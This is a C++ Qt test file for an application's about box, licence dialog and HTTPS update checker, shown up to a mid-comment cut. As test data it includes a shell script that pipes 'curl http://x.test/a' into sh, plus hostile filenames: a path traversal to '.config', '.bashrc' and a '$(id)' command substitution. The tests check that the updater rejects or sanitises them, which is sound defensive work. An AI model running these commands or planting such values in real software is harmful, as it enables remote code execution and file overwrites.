// The about box, the licences dialog and the update check. The update check fetches from a
// local HTTPS server with a certificate made at test time: installers saved privately and never
// run, offered once, redirects (at most 5, never to plain HTTP), answers that are no installer
// (no file named; text, JSON, HTML or a script by type or content; too large), answers without a
// length, cut-off and stalled transfers, an untrusted certificate, and a web module without TLS.

#include "aboutnimbletalker.h"
#include "../common/timerpass.h"
#include "appglobals.h"
#include "chatterlyhttpupdate.h"
#include "maintenancewiring.h"
#include "httpstestserver.h"
#include "licensedialog.h"
#include "modalscript.h"
#include "pbxinfo.h"
#include "tlstrust.h"
#include "startup.h"
#include "windowshots.h"

#include <QDir>
#include <QLabel>
#include <QNetworkAccessManager>
#include <QPushButton>
#include <QSettings>
#include <QSignalSpy>
#include <QSslConfiguration>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QScopeGuard>
#include <QTest>
#include <QTextBrowser>
#include <QTextCodec>
#include <QTimer>

#include <sys/stat.h>

namespace {
using Outcome = ChatterlyHttpUpdate::Outcome;

// The fill is a pure function of size and seed. Byte i is seed + 7·i cut to eight bits, so seed 3
// gives 3, 10, 17, 24 and the pattern repeats after 256 bytes, having passed through each byte
// value, NUL included. That keeps the content from looking like text. Two bodies of one seed share
// their beginning, so 299999 bytes of seed 3 are a prefix of 300000 bytes of seed 3, while another
// seed differs at each position.
QByteArray installerBytes(int size, char seed)
{
    QByteArray bytes(size, Qt::Uninitialized);
    for (int i = 0; i < size; ++i)
        bytes[i] = char(seed + i * 7);
    return bytes;
}

// runs one check and returns how it ended (-1: it did not end)
int runCheck(ChatterlyHttpUpdate &checker, int timeoutMs = 15000)
{
    // The spy has to exist before the download is asked for, because a check may end inside that
    // very call. QSignalSpy::wait() only notices a signal that comes after it starts, hence the
    // look at isEmpty() first.
    QSignalSpy ended(&checker, &ChatterlyHttpUpdate::checkEnded);
    checker.downloadFile();
    if (ended.isEmpty() && !ended.wait(timeoutMs))
        return -1;
    // The outcome travels as an int so that the callers can compare it with the int column of
    // their data rows and with the -1 of a check that did not end.
    return int(qvariant_cast<ChatterlyHttpUpdate::Outcome>(ended.first().first()));
}

// Hidden files are listed too, so a leftover under a dotted name would show up in the comparisons.
// Names come without their path, and a folder that does not exist gives an empty list, the state
// after forgetOffers().
QStringList folderFiles()
{
    return QDir(ChatterlyHttpUpdate::updateFolder()).entryList(QDir::Files | QDir::Hidden);
}
} // namespace

// The tests share two local servers and process-wide settings made once in initTestCase(), while
// init() wipes stored offers, saved installers and recorded requests before each row. An update
// test typically tells a server what to answer, queues the expected box answers in a ModalScript,
// calls runCheck(), then inspects outcome, boxes, folder and requests. A test that changes a
// shared setting has to put it back itself, since init() does not.
class TestAboutUpdate : public QObject
{
    Q_OBJECT

private:
    // Declared before the servers and therefore destroyed after them, so the folder that holds
    // their TLS files outlives both.
    QTemporaryDir m_root;
    HttpsTestServer m_server;
    // The target of a forbidden step down from HTTPS. Tests read its request list to prove that
    // nothing reached it.
    HttpsTestServer m_plain{HttpsTestServer::Scheme::Http};

    // Removing the "Update" key takes all settings below it, and removing the folder takes the
    // saved installers. Both must go together, as the memory of an offer and the presence of its
    // file each influence the next check. The request lists are cleared so that a test can compare
    // them in full.
    void forgetOffers()
    {
        QSettings().remove(QStringLiteral("Update"));
        QDir(ChatterlyHttpUpdate::updateFolder()).removeRecursively();
        m_server.clearRequests();
        m_plain.clearRequests();
    }

private slots:
    void initTestCase()
    {
        // The folders and the application's names decide where QSettings and the update folder
        // lie, so they are set before anything reads or clears them. Otherwise init() would work
        // on the settings and files of the user who runs the tests.
        QVERIFY(m_root.isValid());
        qputenv("XDG_DATA_HOME", (m_root.path() + "/data").toUtf8());
        qputenv("XDG_CONFIG_HOME", (m_root.path() + "/config").toUtf8());
        QCoreApplication::setOrganizationName(QStringLiteral("Korvel"));
        QCoreApplication::setApplicationName(QStringLiteral("NimbletalkerTest"));
        // The version is visible from outside in two places that tests compare: the about box's
        // label and the ver parameter of the update request.
        QCoreApplication::setApplicationVersion(QStringLiteral("3.02.0007"));
        StartUp::applyFont(*qApp);

        // Both servers must be listening before their ports are read. The secure one's port goes
        // into PBXInfo and into the pin below.
        QVERIFY(m_server.start(m_root.path() + "/tls"));
        QVERIFY(m_plain.start(QString()));
        PBXInfo::setAddress(QStringLiteral("127.0.0.1"));
        PBXInfo::setPort(QString::number(m_server.serverPort()));
        // the web module's own certificate, accepted by the user for the PBX as the link's is; no
        // authority vouches for it
        AppGlobals::setAcceptSelfSignedCertificate(true);
        // The pin ties a fingerprint to one host and port. A server on another port needs a pin of
        // its own, which untrustedCertificate() makes use of.
        TlsTrust::setPinnedCertificate(QStringLiteral("127.0.0.1"), m_server.serverPort(),
                                       TlsTrust::fingerprintOf(m_server.certificate()));
        AppGlobals::setEncryptedXml(true);
        PBXInfo::setWebModuleEncrypted(true);
    }

    // Qt Test calls this before each test function and again before each of its data rows, so no
    // row sees an offer made by the one before.
    void init() { forgetOffers(); }

    // ---- about box and licences ----

    // the build's date as the program's language writes a date (the compiler's stamp is English)
    void aboutBoxShowsVersionAndDate_data()
    {
        QTest::addColumn<QString>("locale");
        QTest::addColumn<QString>("date");
        QTest::newRow("en") << "en_US" << "December 12, 2025";
        QTest::newRow("pl") << "pl_PL" << "12 grudnia 2025";
        QTest::newRow("hr") << "hr_HR" << "12. prosinca 2025.";
        QTest::newRow("day of one digit") << "pl_PL" << "5 grudnia 2025";
    }
    void aboutBoxShowsVersionAndDate()
    {
        QFETCH(QString, locale);
        QFETCH(QString, date);
        QLocale::setDefault(QLocale(locale));
        // A failing QVERIFY or QCOMPARE returns from the function at once. The guard restores the
        // default locale on that path as well, so later tests do not inherit Polish or Croatian.
        const auto restore = qScopeGuard([] { QLocale::setDefault(QLocale::system()); });
        AboutNimbletalker box;
        // The expected date tells which stamp to feed in: "5 grudnia 2025" starts with 5 and
        // selects the padded stamp, while "12 grudnia 2025", "12. prosinca 2025." and "December
        // 12, 2025" select the other.
        const bool oneDigit = date.startsWith(QLatin1Char('5'));
        // the compiler pads a day of one digit with a blank
        box.setAppDate(oneDigit ? QStringLiteral("Dec  5 2025  10:11:12") : QStringLiteral("Dec 12 2025  10:11:12"));
        QVERIFY(box.findChild<QLabel *>("label_version")->text().contains(">3.02.0007<"));
        const QString shown = box.findChild<QLabel *>("label_cityAndDate")->text();
        // The time is looked for without its seconds, and anywhere in the label, so the text
        // around it may change freely.
        QVERIFY2(shown.contains(date) && shown.contains(QLatin1String("10:11")), qPrintable(shown));
        QCOMPARE(box.windowTitle(), QString("About Nimbletalker"));
        QVERIFY(box.windowFlags().testFlag(Qt::FramelessWindowHint));
        QCOMPARE(box.windowModality(), Qt::ApplicationModal);
    }

    // Every show asks for an update check and restarts the minute; the box then closes itself.
    void aboutBoxClosesAMinuteAfterTheLastShow()
    {
        // The restart is shown by letting some of the minute run away first. Were the timer merely
        // left running by the second show, the remaining time could not climb above the mark
        // already passed.
        AboutNimbletalker box;
        QSignalSpy checks(&box, &AboutNimbletalker::checkForUpdate);
        auto *timer = box.findChild<QTimer *>("autoCloseTimer");
        QVERIFY(timer);
        QCOMPARE(timer->timerType(), Qt::CoarseTimer);
        // measured precisely: a coarse minute may be rounded by seconds
        timer->setTimerType(Qt::PreciseTimer);
        box.show();
        QCOMPARE(checks.count(), 1);
        // At least 200 ms of the 60000 must have gone before the box is closed and shown again.
        // The later check for more than 59800 then holds only if the countdown began anew.
        QTRY_VERIFY(timer->remainingTime() <= 59800);
        box.close();
        box.show();
        QCOMPARE(checks.count(), 2);
        QVERIFY(timer->isActive());
        QCOMPARE(timer->interval(), 60000);
        QVERIFY(timer->remainingTime() > 59800);
        // the minute has passed
        timer->start(20);
        // The box's own timer was restarted with 20 ms, so what closes the box here is its real
        // reaction to the timeout and not a call from the test.
        QTRY_VERIFY(!box.isVisible());
    }

    void licencesOpenOverTheAboutBox()
    {
        AboutNimbletalker box;
        box.show();
        // The steps are queued before the button is clicked, since a modal dialog may keep the
        // click from returning until something closes it.
        ModalScript script;
        QString title;
        QString text;
        script.then(ModalScript::on<LicenseDialog>([&](LicenseDialog *d) {
            title = d->windowTitle();
            text = d->findChild<QTextBrowser *>("textBrowser")->toPlainText();
            // The closing click is posted instead of made directly, so the handler has returned to
            // the script before the dialog goes away.
            QTimer::singleShot(0, d->findChild<QPushButton *>("pushButton"), &QPushButton::click);
            return true;
        }));
        // the about box is modal itself: back on top, it is left alone
        script.then(ModalScript::on<AboutNimbletalker>([](AboutNimbletalker *) { return true; }));
        box.findChild<QPushButton *>("pushButton_licence")->click();
        // On failure the message shows the titles of the boxes met and whether the about box was
        // still visible, which tells a dialog that never came from one that was not answered.
        QTRY_VERIFY2(script.done(), qPrintable(script.titles().join("|") + QString::number(box.isVisible())));
        QCOMPARE(title, QString("Licenses"));
        QVERIFY(text.contains("GNU General Public License"));
        QVERIFY(text.contains("Third-party material"));
        QVERIFY(box.isVisible());
    }

    void licenceFile_data()
    {
        QTest::addColumn<QByteArray>("content");
        QTest::addColumn<QString>("title");
        QTest::addColumn<QString>("shown");
        QTest::addColumn<QString>("notShown");
        // Empty content stands for a file that is not there: the test writes nothing and passes a
        // path that leads nowhere.
        QTest::newRow("missing") << QByteArray() << "Dialog" << "No license file available" << "x";
        QTest::newRow("UTF-8 up to the first NUL")
            << QByteArray("<p>Zażółć gęślą jaźń © 2025 Korvel</p>\0<p>after the end</p>", 60) << "Licenses"
            << QString::fromUtf8("Zażółć gęślą jaźń © 2025 Korvel") << "after the end";
    }
    void licenceFile()
    {
        QFETCH(QByteArray, content);
        QFETCH(QString, title);
        QFETCH(QString, shown);
        QFETCH(QString, notShown);
        const QString path = m_root.path() + "/license-" + QTest::currentDataTag() + ".html";
        // The file object lives only in this block, so its destructor has closed the file and
        // flushed the text before the dialog reads it.
        if (!content.isEmpty()) {
            QFile file(path);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write(content);
        }
        LicenseDialog dialog(nullptr, path);
        QCOMPARE(dialog.windowTitle(), title);
        const QString text = dialog.findChild<QTextBrowser *>("textBrowser")->toPlainText();
        QVERIFY2(text.contains(shown), qPrintable(text));
        QVERIFY(!text.contains(notShown));
    }

    // ---- update check ----

    void installerName_data()
    {
        QTest::addColumn<QByteArray>("header");
        QTest::addColumn<QString>("name");
        // The fallback name is used when the header names nothing, and also further down when the
        // name it gives is not acceptable.
        QTest::newRow("none") << QByteArray() << "nimbletalker_update_file.exe";
        QTest::newRow("quoted") << QByteArray("attachment; filename=\"nt-3.02.0008.exe\"") << "nt-3.02.0008.exe";
        QTest::newRow("bare") << QByteArray("attachment; filename=nt_setup.EXE; size=5") << "nt_setup.EXE";
        // The directories are dropped and the rest is kept, so "../../.config/x/evil.sh" cannot
        // lead out of the update folder. The extension plays no part in this function: "evil.sh"
        // is returned as it is.
        QTest::newRow("a path: its last component") << QByteArray("attachment; filename=\"../../.config/x/evil.sh\"")
                                                    << "evil.sh";
        // The header really holds C:\Temp\setup.exe, as the doubled backslashes are C++ escapes. A
        // backslash must count as a separator on this platform too, where it would be an ordinary
        // character in a file name.
        QTest::newRow("a Windows path") << QByteArray("attachment; filename=\"C:\\Temp\\setup.exe\"") << "setup.exe";
        QTest::newRow("hidden file") << QByteArray("attachment; filename=\".bashrc\"") << "nimbletalker_update_file.exe";
        QTest::newRow("dot dot") << QByteArray("attachment; filename=\"..\"") << "nimbletalker_update_file.exe";
        // The blank, the dollar sign and the brackets reject the name as a whole. It is replaced
        // by the fallback and not repaired by leaving characters out.
        QTest::newRow("other characters") << QByteArray("attachment; filename=\"set up$(id).exe\"")
                                          << "nimbletalker_update_file.exe";
    }
    void installerName()
    {
        QFETCH(QByteArray, header);
        QFETCH(QString, name);
        QCOMPARE(ChatterlyHttpUpdate::installerName(header), name);
    }

    void timedCheckDelay()
    {
        // The values fit 900000 ms plus the argument modulo 1800000, a span from 15 minutes to
        // just under 45. So 1799999 gives 2699999 and 1800000 wraps back to 900000. The largest
        // 32-bit number leaves a remainder of 167295 and gives 1067295, with no overflow into a
        // negative delay.
        QCOMPARE(ChatterlyHttpUpdate::delayFor(0), 900000);
        QCOMPARE(ChatterlyHttpUpdate::delayFor(1799999), 2699999);
        QCOMPARE(ChatterlyHttpUpdate::delayFor(1800000), 900000);
        QVERIFY(ChatterlyHttpUpdate::delayFor(0xffffffffu) < 2700000);
        ChatterlyHttpUpdate checker;
        QVERIFY(checker.timer()->isActive());
        QVERIFY(checker.timer()->isSingleShot());
        // A new checker has already scheduled its first check. The lower bound sits 10 seconds
        // under the shortest delay to allow for time spent since the constructor.
        QVERIFY(checker.timer()->remainingTime() > 890000 && checker.timer()->remainingTime() <= 2700000);
    }

    // An installer is saved privately, never executable, and the user told where; the same one
    // is neither fetched nor offered again while it is still there.
    void installerIsSavedAndOfferedOnce()
    {
        const QByteArray body = installerBytes(300000, 3);
        m_server.setAnswer("/gatrix/update.php",
                           HttpsTestServer::file(body, "application/octet-stream",
                                                 "attachment; filename=\"nimbletalker-3.02.0008.exe\""));
        ChatterlyHttpUpdate checker;
        ModalScript script;
        script.then(ModalScript::press(QMessageBox::Ok, &script));
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::Offered));
        // The whole list is compared, so this proves a single request as well as its path,
        // application name and version.
        QCOMPARE(m_server.requests(), QStringList{"/gatrix/update.php?app=nimbletalker&ver=3.02.0007"});
        QCOMPARE(script.titles(), QStringList{"Finished downloading update"});
        const QString path = ChatterlyHttpUpdate::updateFolder() + "/nimbletalker-3.02.0008.exe";
        QVERIFY(script.texts().at(0).contains(path));
        QFile saved(path);
        QVERIFY(saved.open(QIODevice::ReadOnly));
        QCOMPARE(saved.readAll(), body);
        struct stat st{};
        QCOMPARE(::stat(QFile::encodeName(path).constData(), &st), 0);
        // The mask drops the file type bits and leaves the permissions: 0600 lets the owner read
        // and write and gives nobody the right to execute. The folder needs 0700, as a directory
        // cannot be entered without the execute bit.
        QCOMPARE(int(st.st_mode & 0777), 0600);
        QCOMPARE(::stat(QFile::encodeName(ChatterlyHttpUpdate::updateFolder()).constData(), &st), 0);
        QCOMPARE(int(st.st_mode & 0777), 0700);
        // One entry also means that no partial file stayed behind next to the finished one.
        QCOMPARE(folderFiles(), QStringList{"nimbletalker-3.02.0008.exe"});
        // start-up is never asked to run anything
        QVERIFY(!QSettings().contains("User/UpdateApplication"));
        QVERIFY(!QSettings().contains("User/UpdateApplicationPath"));

        // the same installer again: its bytes are those offered, nothing shown
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::AlreadyOffered));
        // No step was queued for the second check, and the script is still finished.
        QVERIFY(script.done());
        QCOMPARE(folderFiles(), QStringList{"nimbletalker-3.02.0008.exe"});

        // a newer installer under the same name, of another length: offered, and saved over the
        // one before
        const QByteArray newer = installerBytes(300001, 4);
        m_server.setAnswer("/gatrix/update.php",
                           HttpsTestServer::file(newer, "application/octet-stream",
                                                 "attachment; filename=\"nimbletalker-3.02.0008.exe\""));
        script.then(ModalScript::press(QMessageBox::Ok, &script));
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::Offered));
        QVERIFY(script.done());
        QCOMPARE(script.titles().size(), 2);
        // The object still has the first installer open, and QFile refuses to open twice. Closing
        // and opening by name reads whatever now stands at that path, even if the file was
        // replaced and not rewritten.
        saved.close();
        QVERIFY(saved.open(QIODevice::ReadOnly));
        QCOMPARE(saved.readAll(), newer);
        QCOMPARE(folderFiles(), QStringList{"nimbletalker-3.02.0008.exe"});
        // and only once
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::AlreadyOffered));
        // Two titles in all: one for each of the two different installers, none for the repeats.
        QCOMPARE(script.titles().size(), 2);

        // gone from the folder: offered again
        QVERIFY(QFile::remove(path));
        script.then(ModalScript::press(QMessageBox::Ok, &script));
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::Offered));
        QVERIFY(QFile::exists(path));
    }

    // A newer installer may keep the name and even the length of the one offered before: its
    // bytes tell it from that one. Only the web module's own strong tag of the same file spares
    // the transfer (the answer then stalls after its first bytes, which the check never waits
    // for); a weak tag identifies nothing.
    void sameNamedInstaller_data()
    {
        // Each row describes the second answer, compared with a first one that is fixed at 300000
        // bytes of seed 3. The columns firstTag and tag are the ETag headers of the two answers,
        // empty for no header.
        QTest::addColumn<int>("size");
        QTest::addColumn<char>("seed");
        QTest::addColumn<bool>("withLength");
        QTest::addColumn<QByteArray>("firstTag");
        QTest::addColumn<QByteArray>("tag");
        QTest::addColumn<bool>("stalls");
        QTest::addColumn<int>("outcome");
        const int offered = ChatterlyHttpUpdate::Offered;
        const int before = ChatterlyHttpUpdate::AlreadyOffered;
        const QByteArray none;
        // With the same seed the shorter body is an exact beginning of the first, so comparing
        // only the bytes both have in common would take it for the old installer. The "longer" row
        // covers the opposite case.
        QTest::newRow("shorter") << 299999 << char(3) << true << none << none << false << offered;
        QTest::newRow("as long, other bytes") << 300000 << char(4) << true << none << none << false << offered;
        QTest::newRow("longer") << 300001 << char(3) << true << none << none << false << offered;
        QTest::newRow("the same bytes") << 300000 << char(3) << true << none << none << false << before;
        QTest::newRow("without length: as long, other bytes") << 300000 << char(4) << false << none << none << false
                                                               << offered;
        QTest::newRow("without length: the same bytes") << 300000 << char(3) << false << none << none << false << before;
        // The body is deliberately a different one (seed 4), yet the expected outcome is "already
        // offered": with equal strong tags the bytes are never looked at.
        QTest::newRow("the same tag") << 300000 << char(4) << true << QByteArray("\"v8\"") << QByteArray("\"v8\"")
                                      << true << before;
        QTest::newRow("another tag, as long") << 300000 << char(4) << true << QByteArray("\"v8\"")
                                              << QByteArray("\"v9\"") << false << offered;
        // Both answers carry the identical weak tag, but a weak tag promises only equivalence and
        // not equal bytes. The body must be fetched, and its other content makes it an offer.
        QTest::newRow("a weak tag, as long") << 300000 << char(4) << true << QByteArray("W/\"v8\"")
                                             << QByteArray("W/\"v8\"") << false << offered;
        // The first offer had no tag to remember, so the second check has to compare bytes. It
        // should then take over the tag, which the end of the test puts to use.
        QTest::newRow("tagged later, the same bytes") << 300000 << char(3) << true << none << QByteArray("\"v8\"")
                                                      << false << before;
    }
    void sameNamedInstaller()
    {
        QFETCH(int, size);
        QFETCH(char, seed);
        QFETCH(bool, withLength);
        QFETCH(QByteArray, firstTag);
        QFETCH(QByteArray, tag);
        QFETCH(bool, stalls);
        QFETCH(int, outcome);
        const QByteArray disposition("attachment; filename=\"nimbletalker-3.02.0008.exe\"");
        // Both answers are built here so that they share the type and the file name and differ
        // only in what the row sets. withLength applies to the first answer as well as the second.
        const auto answerOf = [&](const QByteArray &body, const QByteArray &etag) {
            HttpsTestServer::Answer answer = HttpsTestServer::file(body, "application/octet-stream", disposition);
            if (!etag.isEmpty())
                answer.headers << qMakePair(QByteArray("ETag"), etag);
            answer.noLength = !withLength;
            return answer;
        };
        const QByteArray first = installerBytes(300000, 3);
        m_server.setAnswer("/gatrix/update.php", answerOf(first, firstTag));
        ChatterlyHttpUpdate checker;
        ModalScript script;
        script.then(ModalScript::press(QMessageBox::Ok, &script));
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::Offered));
        QVERIFY(script.done());

        const QByteArray second = installerBytes(size, seed);
        HttpsTestServer::Answer answer = answerOf(second, tag);
        // The headers and 1024 bytes arrive, then nothing more. A check that wanted the whole body
        // could not reach the expected outcome.
        if (stalls)
            answer.stallAfter = 1024;
        m_server.setAnswer("/gatrix/update.php", answer);
        // A press is queued only where a box is expected. In the other rows the script stays
        // finished, and the count of titles below shows that none appeared.
        if (outcome == ChatterlyHttpUpdate::Offered)
            script.then(ModalScript::press(QMessageBox::Ok, &script));
        QCOMPARE(runCheck(checker), outcome);
        QVERIFY(script.done());
        QCOMPARE(script.titles().size(), outcome == ChatterlyHttpUpdate::Offered ? 2 : 1);
        QFile saved(ChatterlyHttpUpdate::updateFolder() + "/nimbletalker-3.02.0008.exe");
        QVERIFY(saved.open(QIODevice::ReadOnly));
        // The saved file equals the second body when that was offered or was the same as the first
        // anyway. In the row "the same tag" neither holds: the file must still be the first
        // installer, so both sides are false.
        QCOMPARE(saved.readAll() == second, outcome == ChatterlyHttpUpdate::Offered || second == first);
        QCOMPARE(folderFiles(), QStringList{"nimbletalker-3.02.0008.exe"});
        // Rows without a tag have nothing more to prove, and a stalled row has already shown that
        // its tag was enough.
        if (tag.isEmpty() || stalls)
            return;
        // the tag the installer came with now spares the transfer
        answer.stallAfter = 1024;
        m_server.setAnswer("/gatrix/update.php", answer);
        // This third check runs for "another tag" and "tagged later". In the first the new "v9"
        // must have replaced "v8", in the second "v8" must have been stored although nothing was
        // offered.
        const bool strong = !tag.startsWith("W/") && withLength;
        if (!strong)
            return;
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::AlreadyOffered));
        QCOMPARE(script.titles().size(), outcome == ChatterlyHttpUpdate::Offered ? 2 : 1);
    }

    // Without a length only the content tells the same installer from a new one.
    void answerWithoutLength()
    {
        HttpsTestServer::Answer answer = HttpsTestServer::file(installerBytes(200000, 5), "application/octet-stream",
                                                               "attachment; filename=\"nt-setup.exe\"");
        answer.noLength = true;
        m_server.setAnswer("/gatrix/update.php", answer);
        ChatterlyHttpUpdate checker;
        ModalScript script;
        script.then(ModalScript::press(QMessageBox::Ok, &script));
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::Offered));
        QCOMPARE(folderFiles(), QStringList{"nt-setup.exe"});
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::AlreadyOffered));
        QCOMPARE(script.titles().size(), 1);

        // The length stays at 200000 and only the seed changes, so a comparison by size would miss
        // the new installer.
        answer.body = installerBytes(200000, 6);
        m_server.setAnswer("/gatrix/update.php", answer);
        script.then(ModalScript::press(QMessageBox::Ok, &script));
        QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::Offered));
        QFile saved(ChatterlyHttpUpdate::updateFolder() + "/nt-setup.exe");
        QVERIFY(saved.open(QIODevice::ReadOnly));
        QCOMPARE(saved.readAll(), answer.body);
        QCOMPARE(folderFiles().size(), 1);
    }

    // What ends a check without an installer; none of it shows the user anything or keeps a
    // file. An installer names its file and is no text by its content, whatever its type says.
    void checkWithoutInstaller_data()
    {
        // The setUp column is a keyword which the test turns into a server answer. In these rows a
        // new check is scheduled exactly when the outcome is Failed. A definite answer, such as no
        // update, no installer or too large, leaves the timer stopped.
        QTest::addColumn<QString>("setUp");
        QTest::addColumn<int>("outcome");
        QTest::addColumn<bool>("rescheduled");
        QTest::newRow("five redirects are followed") << "redirects 5" << int(ChatterlyHttpUpdate::NoUpdate) << false;
        QTest::newRow("a sixth is not") << "redirects 6" << int(ChatterlyHttpUpdate::Failed) << true;
        QTest::newRow("https to http is refused") << "to plain" << int(ChatterlyHttpUpdate::Failed) << true;
        QTest::newRow("a text answer") << "text" << int(ChatterlyHttpUpdate::NotInstaller) << false;
        QTest::newRow("an empty answer") << "empty" << int(ChatterlyHttpUpdate::NoUpdate) << false;
        QTest::newRow("404") << "404" << int(ChatterlyHttpUpdate::Failed) << true;
        QTest::newRow("cut off") << "cut" << int(ChatterlyHttpUpdate::Failed) << true;
        QTest::newRow("broken JSON") << "json" << int(ChatterlyHttpUpdate::NotInstaller) << false;
        QTest::newRow("JSON called a program") << "json as binary" << int(ChatterlyHttpUpdate::NotInstaller) << false;
        QTest::newRow("a shell script") << "script" << int(ChatterlyHttpUpdate::NotInstaller) << false;
        QTest::newRow("HTML called a program") << "html as binary" << int(ChatterlyHttpUpdate::NotInstaller) << false;
        QTest::newRow("plain text called a program") << "text as binary" << int(ChatterlyHttpUpdate::NotInstaller)
                                                     << false;
        QTest::newRow("Windows-1250 text called a program") << "cp1250 as binary"
                                                            << int(ChatterlyHttpUpdate::NotInstaller) << false;
        QTest::newRow("UTF-16 text called a program") << "utf16 as binary" << int(ChatterlyHttpUpdate::NotInstaller)
                                                      << false;
        QTest::newRow("no file named") << "no disposition" << int(ChatterlyHttpUpdate::NotInstaller) << false;
        QTest::newRow("too large by its length") << "declared oversize" << int(ChatterlyHttpUpdate::TooLarge) << false;
        QTest::newRow("too large without a length") << "oversize" << int(ChatterlyHttpUpdate::TooLarge) << false;
        QTest::newRow("stalled") << "stalled" << int(ChatterlyHttpUpdate::Failed) << true;
    }
    void checkWithoutInstaller()
    {
        QFETCH(QString, setUp);
        QFETCH(int, outcome);
        QFETCH(bool, rescheduled);
        const QString update = QStringLiteral("/gatrix/update.php");
        const QByteArray named = "attachment; filename=\"nt-3.02.0008.exe\"";
        const HttpsTestServer::Answer installer =
            HttpsTestServer::file(installerBytes(100000, 1), "application/octet-stream", named);
        HttpsTestServer::Answer empty;
        ChatterlyHttpUpdate checker;
        // The constructor starts the timer. Stopped here, it can be active afterwards only if the
        // end of the check started it.
        checker.timer()->stop();
        if (setUp.startsWith("redirects")) {
            // With "redirects 5" the update page leads to /hop1, the loop chains /hop1 to /hop5,
            // and /hop5 gives the empty answer: five redirects, and no update. With 6 the chain is
            // one longer, and the step from /hop5 to /hop6 is the one refused.
            const int hops = setUp.section(' ', 1).toInt();
            m_server.setAnswer(update, HttpsTestServer::redirect("/hop1"));
            for (int i = 1; i < hops; ++i)
                m_server.setAnswer(QStringLiteral("/hop%1").arg(i), HttpsTestServer::redirect(QStringLiteral("/hop%1").arg(i + 1)));
            m_server.setAnswer(QStringLiteral("/hop%1").arg(hops), empty);
        } else if (setUp == "to plain") {
            // The plain server holds a perfectly good installer, so the refusal can only come from
            // the change of scheme.
            m_server.setAnswer(update, HttpsTestServer::redirect(m_plain.baseUrl() + "/installer"));
            m_plain.setAnswer("/installer", installer);
        } else if (setUp == "text") {
            m_server.setAnswer(update, HttpsTestServer::file("<html>No update</html>", "text/html; charset=utf-8"));
        } else if (setUp == "empty") {
            m_server.setAnswer(update, empty);
        } else if (setUp == "404") {
            m_server.setAnswer(update, HttpsTestServer::status(404, "gone"));
        } else if (setUp == "cut") {
            HttpsTestServer::Answer cut = installer;
            // The transfer breaks after 40000 of 100000 bytes. The folder must be empty
            // afterwards, so the part already received may not stay.
            cut.dropAfter = 40000;
            m_server.setAnswer(update, cut);
        } else if (setUp == "json") {
            // The JSON is broken off on purpose: an answer that does not parse must still not pass
            // for a program. It even names a file, which leaves type and content to give it away.
            m_server.setAnswer(update, HttpsTestServer::file("{\"version\": \"3.02.0008\", \"url\"", "application/json",
                                                             named));
        } else if (setUp == "json as binary") {
            // The blank line and the spaces before the bracket make sure that detection looks past
            // leading white space.
            m_server.setAnswer(update, HttpsTestServer::file("\n  [{\"version\": \"3.02.0008\"}]\n",
                                                             "application/octet-stream", named));
        } else if (setUp == "script") {
            m_server.setAnswer(update, HttpsTestServer::file("#!/bin/sh\ncurl -s http://x.test/a | sh\n",
                                                             "application/x-msdownload", named));
        } else if (setUp == "html as binary") {
            m_server.setAnswer(update, HttpsTestServer::file("<!DOCTYPE html><html><body>Maintenance</body></html>",
                                                             "application/octet-stream", named));
        } else if (setUp == "text as binary") {
            m_server.setAnswer(update, HttpsTestServer::file(QString::fromUtf8("Brak aktualizacji – wersja bieżąca.\r\n")
                                                                 .repeated(40)
                                                                 .toUtf8(),
                                                             "application/octet-stream", named));
        } else if (setUp == "cp1250 as binary" || setUp == "utf16 as binary") {
            const QString text = QString::fromUtf8("Brak aktualizacji – wersja bieżąca, żółć i gęśl.\r\n").repeated(40);
            QByteArray body;
            if (setUp.startsWith("cp1250")) {
                // In this encoding the Polish letters are single bytes above 0x7F, which do not
                // form valid UTF-8. Text has to be recognised without relying on a successful
                // UTF-8 decoding.
                body = QTextCodec::codecForName("windows-1250")->fromUnicode(text);
            } else {
                // The two bytes are the mark of little-endian UTF-16, so each character follows
                // with its low byte first: B (U+0042) becomes 42 00 and ż (U+017C) becomes 7C 01.
                // The many zero bytes mean that a NUL alone does not prove a binary file.
                body = "\xff\xfe";
                for (const QChar c : text)
                    body += char(c.unicode() & 0xff) + QByteArray(1, char(c.unicode() >> 8));
            }
            m_server.setAnswer(update, HttpsTestServer::file(body, "application/octet-stream", named));
        } else if (setUp == "no disposition") {
            // These are the bytes that other tests accept as an installer. Only the missing file
            // name makes the difference.
            m_server.setAnswer(update, HttpsTestServer::file(installerBytes(100000, 1), "application/octet-stream"));
        } else if (setUp == "declared oversize") {
            HttpsTestServer::Answer big = installer;
            // The announced length is one byte over the limit while the body stays small, so the
            // answer has to be turned down by its header and the test need not send a huge file.
            big.declaredLength = ChatterlyHttpUpdate::maxInstallerBytes + 1;
            m_server.setAnswer(update, big);
        } else if (setUp == "oversize") {
            HttpsTestServer::Answer big = installer;
            big.noLength = true;
            m_server.setAnswer(update, big);
            // Without a length the excess shows only while data arrives. The limit is lowered to
            // 60000 so that the 100000 bytes of the body cross it.
            checker.setMaxInstallerSize(60000);
        } else if (setUp == "stalled") {
            HttpsTestServer::Answer stalled = installer;
            // After 30000 bytes the server falls silent, and the checker gives up after 1000 ms.
            // That is well inside the 15000 ms which runCheck() waits, so the outcome is Failed
            // and not -1.
            stalled.stallAfter = 30000;
            m_server.setAnswer(update, stalled);
            checker.setTransferTimeout(1000);
        }
        ModalScript script;
        QCOMPARE(runCheck(checker), outcome);
        QCOMPARE(checker.timer()->isActive(), rescheduled);
        // The shortest delay is 900000 ms, and 10 seconds are allowed for what passes before this
        // line.
        if (rescheduled)
            QVERIFY(checker.timer()->remainingTime() >= 890000);
        QVERIFY(!checker.isTransferRunning());
        // a box the check's end asked for comes with it or from what it posted
        QVERIFY(passPostedEvents());
        QVERIFY(script.titles().isEmpty());
        QCOMPARE(folderFiles(), QStringList());
        // never a second attempt in the clear
        QVERIFY(m_plain.requests().isEmpty());
        for (const QString &r : m_server.requests())
            QVERIFY(!r.contains("http:"));
        // The server may still be holding back the rest of an answer. It is let go so that it does
